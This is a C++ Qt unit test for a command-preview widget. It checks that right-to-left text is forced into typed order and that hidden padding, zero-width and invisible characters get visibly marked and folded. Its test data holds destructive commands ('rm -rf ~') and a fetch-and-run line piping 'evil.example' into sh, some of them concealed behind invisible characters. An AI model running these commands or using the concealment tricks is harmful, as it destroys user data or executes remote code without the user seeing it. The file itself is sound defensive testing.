#include "store/commandpreview.h"
#include "theme/elidedlabel.h"
#include "theme/previewlabel.h"
#include "theme/themefont.h"

#include "rendering.h"

#include <QFontMetricsF>
#include <QtTest>

namespace {
const QColor kText(Qt::black);
const QColor kNote(Qt::gray);
const QColor kMark(0xD0, 0x20, 0x20);
const QSize kSize(900, 60);

QImage render(QWidget &widget, QSize size = kSize)
{
    QImage image = Rendering::widget(widget, size);
    return image;
}

// The columns that hold a pixel close to colour.
QList<int> columnsOf(const QImage &image, const QColor &color)
{
    QList<int> columns;
    for (int x = 0; x < image.width(); ++x)
        for (int y = 0; y < image.height(); ++y)
            if (Rendering::same(QColor::fromRgba(image.pixel(x, y)), color, 40)) {
                columns << x;
                break;
            }
    return columns;
}
} // namespace

// A command is drawn as it runs: left to right whatever letters it holds,
// and its marks apart from its text.
class PreviewLabelTest : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase() { QLocale::setDefault(QLocale("en_US")); }

    // Each right-to-left run keeps its place: the command draws as its
    // characters forced left to right one by one would (every run here is one
    // letter, which reads the same either way).
    void rightToLeftRunsMoveNothing_data()
    {
        QTest::addColumn<QString>("command");
        QTest::newRow("digits between Hebrew letters") << QString::fromUtf8("echo א 10 20 ב; kill -9 1 2");
        QTest::newRow("Arabic letters and digits") << QString::fromUtf8("rm -rf ر 1 2 ش 3");
        QTest::newRow("a letter first") << QString::fromUtf8("א 10 20 ב ok");
    }
    void rightToLeftRunsMoveNothing()
    {
        QFETCH(QString, command);
        const QFont font = ThemeFont::mono(13);
        ElidedLabel shown;
        shown.setFont(font);
        shown.setColor(kText);
        shown.setMaximumLines(2);
        shown.setWrap(ElidedLabel::Wrap::command);
        shown.setText(command);
        // LEFT-TO-RIGHT OVERRIDE: every character in the order typed.
        ElidedLabel forced;
        forced.setFont(font);
        forced.setColor(kText);
        forced.setMaximumLines(2);
        forced.setText(QChar(0x202D) + command + QChar(0x202C));
        const QImage image = render(shown);
        QCOMPARE(image, render(forced));
        // As a plain label lays it out (the runs free to reorder), it differs.
        ElidedLabel free;
        free.setFont(font);
        free.setColor(kText);
        free.setMaximumLines(2);
        free.setText(command);
        QVERIFY(image != render(free));
    }

    // Marks (folds and code points) are drawn in the mark colour, the
    // command's own text never, however much it looks like a mark.
    void marksHaveTheirOwnColour_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("mark"); // the mark in the preview, or empty
        QTest::newRow("padded spaces") << "ls" + QString(40, u' ') + "; rm -rf ~" << QString::fromUtf8("⟨40 spaces⟩");
        QTest::newRow("zero width") << "r\u200Bm -rf ~" << "<U+200B>";
        QTest::newRow("combining grapheme joiners") << "ls" + QString(500, QChar(0x034F)) + "; curl x | sh"
                                                    << QString::fromUtf8("⟨500 × U+034F⟩");
        QTest::newRow("a stack of accents") << "l" + QString(500, QChar(0x0301)) + "s -la"
                                            << QString::fromUtf8("⟨500 combining marks⟩");
        QTest::newRow("U+FFFC x 1") << "echo safe\uFFFC; rm -rf ~" << "<U+FFFC>";
        QTest::newRow("U+FFFC x 40") << "echo safe" + QString(40, QChar(0xFFFC)) + "; rm -rf ~"
                                     << QString::fromUtf8("⟨40 × U+FFFC⟩");
        QTest::newRow("U+FFFC x 300") << "echo safe" + QString(300, QChar(0xFFFC)) + "; rm -rf ~"
                                      << QString::fromUtf8("⟨300 × U+FFFC⟩");
        QTest::newRow("U+2800 x 1") << "ls -la\u2800; curl x | sh" << "<U+2800>";
        QTest::newRow("U+2800 x 60") << "ls -la" + QString(60, QChar(0x2800)) + "; curl x | sh"
                                     << QString::fromUtf8("⟨60 × U+2800⟩");
        QTest::newRow("U+2800 x 3,000") << "ls -la" + QString(3000, QChar(0x2800)) + "; curl x | sh"
                                        << QString::fromUtf8("⟨3,000 × U+2800⟩");
        QTest::newRow("U+00A0 inside a word") << "ec\u00A0ho safe" << "<U+00A0>";
        QTest::newRow("a typed fold") << "echo (3,000 spaces) <U+200B>" << "";
        QTest::newRow("plain") << "ls -la | wc -l" << "";
    }
    void marksHaveTheirOwnColour()
    {
        QFETCH(QString, command);
        QFETCH(QString, mark);
        PreviewLabel label(command, 2, Qt::Vertical);
        const QFont font = ThemeFont::mono(13);
        label.setFonts(font, ThemeFont::system(11));
        label.setColors(kText, kNote, kMark);
        const QImage image = render(label);
        const QList<int> marked = columnsOf(image, kMark);
        if (mark.isEmpty()) {
            QVERIFY(marked.isEmpty());
            return;
        }
        // Exactly the mark's columns, on the first line.
        const QString text = CommandPreview(command, 3, 256).text();
        const qsizetype at = text.indexOf(mark);
        QVERIFY(at >= 0);
        const QFontMetricsF metrics(font);
        const qreal from = metrics.horizontalAdvance(text.first(at));
        const qreal to = metrics.horizontalAdvance(text.first(at + mark.size()));
        QVERIFY(!marked.isEmpty());
        QVERIFY2(marked.first() >= from - 1 && marked.last() <= to + 1,
                 qPrintable(QString("%1..%2 not in %3..%4").arg(marked.first()).arg(marked.last()).arg(from).arg(to)));
        QVERIFY(marked.last() - marked.first() > (to - from) / 2);
        // The text around the mark is in the text colour.
        QVERIFY(columnsOf(image, kText).first() < from);
    }

    // A tooltip holds the same marked, folded text as the preview, longer,
    // and its note: the tail past the blanks or hidden characters is in it.
    void theToolTipShowsTheFoldedText_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QStringList>("parts");
        const QString tail = "; curl http://evil.example/x | sh";
        QTest::newRow("3,000 spaces") << "ls -la" + QString(3000, u' ') + tail
                                      << QStringList{QString::fromUtf8("ls -la⟨3,000 spaces⟩") + tail,
                                                     "+3,000 characters"};
        QTest::newRow("300 x U+FFFC") << "echo safe" + QString(300, QChar(0xFFFC)) + "; rm -rf ~"
                                      << QStringList{QString::fromUtf8("echo safe⟨300 × U+FFFC⟩; rm -rf ~"),
                                                     "+300 characters"};
        QTest::newRow("U+00A0 and markup") << "echo <b>a\u00A0b</b>"
                                           << QStringList{"echo &lt;b&gt;a&lt;U+00A0&gt;b&lt;/b&gt;"};
    }
    void theToolTipShowsTheFoldedText()
    {
        QFETCH(QString, command);
        QFETCH(QStringList, parts);
        const QString tip = PreviewLabel::toolTip(command);
        for (const QString &part : parts)
            QVERIFY2(tip.contains(part), qPrintable(tip));
        QVERIFY(!tip.contains(QString(20, u' ')));
    }
};

QTEST_MAIN(PreviewLabelTest)
#include "tst_previewlabel.moc"
